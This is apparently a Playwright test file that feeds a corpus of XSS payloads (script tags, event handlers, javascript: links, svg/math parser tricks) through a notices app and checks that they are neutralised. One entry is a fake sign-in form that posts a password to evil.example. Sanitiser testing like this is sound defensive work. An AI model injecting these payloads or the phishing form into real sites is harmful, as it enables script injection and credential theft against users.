/*
 * Sends hostile markup through the notice list and the details screen, and checks that titles show
 * it as plain text while bodies keep just their harmless formatting. The answers come from
 * answerWithCorpus, which ties notice n to payload n, and the test opens the notices one after
 * another. Two checks complete each other: leftovers looks in the drawn body for anything that
 * could still act, and window.__xss, where a script that ran would leave its name, must not exist
 * at the end.
 */
import type { Page } from '@playwright/test';
import { checkA11y, expect, test, top } from './fixtures.ts';
import { noticeBody, noticeRows, openNotices } from './noticeJourneys.ts';

/**
 * Tells the type checker about the property and does nothing at run time. It is optional because
 * nothing sets it unless a payload runs.
 */
declare global {
  interface Window {
    __xss?: string[];
  }
}

/** Each payload, if it ever ran, would record its name in `window.__xss`. */
const ran = (name: string) => `(window.__xss=window.__xss||[]).push('${name}')`;

/**
 * The position matters: entry i is served as notice i + 1. Two entries record nothing when they
 * work, the overlay and the form that asks for a password, so for these the check of leftover
 * elements and attributes is the one that counts.
 */
const CORPUS = [
  `<script>${ran('script')}</script>`,
  `<img src=x onerror="${ran('img onerror')}">`,
  `<svg onload="${ran('svg onload')}"><circle r="4"></circle></svg>`,
  `<svg><script>${ran('svg script')}</script></svg>`,
  `<svg><animate onbegin="${ran('svg animate')}" attributeName="x" dur="1s"></animate></svg>`,
  `<svg><a xlink:href="javascript:${ran('svg link')}"><text y="20">svg link</text></a></svg>`,
  `<body onload="${ran('body onload')}">`,
  `<a href="javascript:${ran('javascript link')}">javascript link</a>`,
  `<a href="jav&#x09;ascript:${ran('encoded link')}">encoded link</a>`,
  `<a href="data:text/html,<script>${ran('data link')}</script>">data link</a>`,
  `<iframe srcdoc="<script>parent.${ran('srcdoc')}</script>"></iframe>`,
  `<iframe src="javascript:parent.${ran('iframe src')}"></iframe>`,
  `<object data="javascript:${ran('object')}"></object><embed src="javascript:${ran('embed')}">`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${ran('math mglyph')}">`,
  `<math><mi xlink:href="javascript:${ran('math link')}">math link</mi></math>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${ran('svg style')}>">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${ran('form math')}">`,
  `<noscript><p title="</noscript><img src=x onerror=${ran('noscript')}>"></noscript>`,
  `<style>body{display:none}</style><div style="position:fixed;inset:0;background:red;z-index:9">overlay</div>`,
  `<form action="https://evil.example/steal"><input name="password" placeholder="Your Password"><button>Sign in again</button></form>`,
  `<details open ontoggle="${ran('details')}"><summary>more</summary></details>`,
  `<input autofocus onfocus="${ran('autofocus')}">`,
  `<video><source onerror="${ran('video')}"></video><audio src=x onerror="${ran('audio')}"></audio>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${ran('meta')}"><base href="javascript:/">`,
  `<template><img src=x onerror="${ran('template')}"></template>`,
  `<img src="x" srcset="javascript:${ran('srcset')}" alt="">`,
  `<a href="https://example.com/" onclick="${ran('link onclick')}">onclick link</a>`,
];

/**
 * Stands before the payload in each body. The test looks for these texts, so stripping a body down
 * to nothing would fail as well.
 */
const HARMLESS =
  '<h3>Harmless heading</h3><p><strong>Bold survives</strong> and <em>italics</em></p><ul><li>List item survives</li></ul><table><tr><th>Day</th><td>Sunday</td></tr></table><a href="https://example.com/">Safe link</a>';

/**
 * The HTML parser puts a tbody into a table by itself, which is why it is listed though no markup
 * here has one. A picture may stay as an element, but the check of srcs demands that it has lost
 * its address.
 */
const ALLOWED_LEFT = ['div', 'p', 'h3', 'strong', 'em', 'ul', 'li', 'table', 'tbody', 'tr', 'th', 'td', 'a', 'img'];

/** Notice n carries payload n in its title, its sub-title and, after harmless formatting, its body. */
async function answerWithCorpus(page: Page) {
  // The list and a single notice are asked for at the same address; an id in the body tells them
  // apart.
  await page.route('**/api/employee/notice', async (route) => {
    const asked = route.request().postDataJSON() as { id?: number };
    // Id 3 takes CORPUS[2], the text that the list gave to row 3. A list request has no id and
    // falls back to the first entry, which it then does not use.
    const payload = CORPUS[(asked.id ?? 1) - 1]!;
    const data =
      asked.id === undefined
        ? CORPUS.map((text, i) => ({ id: i + 1, title: `Notice ${i + 1} ${text}`, sub_title: text }))
        : { title: `Notice ${asked.id} ${payload}`, sub_title: payload, description: `${HARMLESS}${payload}` };
    await route.fulfill({ json: { response: { status: 200, message: 'Notice' }, data } });
  });
}

/** Notice row n (from 0); the list draws only the rows near view, so it is scrolled towards that row until it is drawn. */
async function noticeRowAt(page: Page, index: number) {
  // Positions count from 1 and the index from 0, hence the added one.
  const row = top(page).locator(`[aria-posinset="${index + 1}"] [data-notice-row]`);
  const drawn = top(page).locator('[aria-posinset]');
  // Bounded by the number of notices, so a row that is never drawn ends in a failed tap and not in
  // an endless loop.
  for (let i = 0; i < CORPUS.length && (await row.count()) === 0; i += 1) {
    // Bringing the row at the edge into view makes the list draw more beyond it. With rows 8 to 20
    // drawn and row 3 wanted, 8 is greater than 3, so the way is up from the first row; otherwise
    // it is down from the last.
    const firstDrawn = Number(await drawn.first().getAttribute('aria-posinset'));
    await (firstDrawn > index + 1 ? noticeRows(page).first() : noticeRows(page).last()).scrollIntoViewIfNeeded();
  }
  return row;
}

/** What of the rendered body could still do anything. */
function leftovers(page: Page) {
  // The function runs in the browser and cannot see this module's constants, so the allowed names
  // are passed in.
  return noticeBody(page).evaluate((root, allowed) => {
    const all = [...root.querySelectorAll('*')];
    // The pattern for attributes finds names that begin with "on", the names style and srcset, and
    // any name with a colon, such as xlink:href. Elements and hrefs are reduced to distinct
    // values; attributes and srcs are listed in full.
    return {
      elements: [...new Set(all.map((e) => e.localName))].filter((name) => !allowed.includes(name)),
      attributes: all.flatMap((e) => e.getAttributeNames().filter((a) => /^on|^style$|^srcset$|:/.test(a))),
      hrefs: [...new Set(all.flatMap((e) => (e.hasAttribute('href') ? [e.getAttribute('href')] : [])))],
      srcs: all.flatMap((e) => (e.hasAttribute('src') ? [e.getAttribute('src')] : [])),
    };
  }, ALLOWED_LEFT);
}

test('hostile notice texts and bodies never run, never break the policy and leave the formatting', async ({ page }) => {
  test.setTimeout(90_000);
  // Comes before the sign-in, because the home screen asks for notices too.
  await answerWithCorpus(page);
  await openNotices(page);
  // The list states its full length here, although it draws just the rows near the view.
  await expect(top(page).getByRole('list', { name: 'Notices' }).getByRole('listitem').first()).toHaveAttribute(
    'aria-setsize',
    String(CORPUS.length),
  );
  // Texts show as texts.
  await expect(noticeRows(page).first().locator('strong')).toHaveText(`Notice 1 ${CORPUS[0]}`);
  await checkA11y(page);

  for (const [index, payload] of CORPUS.entries()) {
    await (await noticeRowAt(page, index)).tap();
    await expect(top(page)).toHaveAttribute('data-route', 'noticeDetails');
    // Had the title been parsed as markup, its tags would be missing from the text.
    await expect(top(page).getByRole('heading', { level: 2 }).first()).toHaveText(`Notice ${index + 1} ${payload}`);
    await expect(top(page).getByText(payload, { exact: true })).toBeVisible();

    const body = noticeBody(page);
    await expect(body.getByRole('link', { name: 'Safe link' })).toBeVisible();
    await expect(body.getByRole('heading', { name: 'Harmless heading' })).toBeVisible();
    await expect(body.locator('strong', { hasText: 'Bold survives' })).toBeVisible();
    await expect(body.getByRole('listitem').filter({ hasText: 'List item survives' })).toBeVisible();
    await expect(body.getByRole('cell', { name: 'Sunday' })).toBeVisible();
    // The remaining address belongs to the harmless link. The payload with an onclick uses the
    // same one, so it adds no second entry.
    expect(await leftovers(page), payload).toEqual({
      elements: [],
      attributes: [],
      hrefs: ['https://example.com/'],
      srcs: [],
    });

    // What is left of the payload is tapped too: links that lost their address go nowhere.
    for (const text of await body.locator('a:not([href])').all()) await text.tap();
    if (index === 0) await checkA11y(page);
    await top(page).getByRole('button', { name: 'Back' }).tap();
    await expect(top(page)).toHaveAttribute('data-route', 'notice');
  }
  // The property lasts as long as the document, and the test never reloads the page, so one look
  // at the end covers the whole corpus.
  expect(await page.evaluate(() => window.__xss)).toBeUndefined();
});
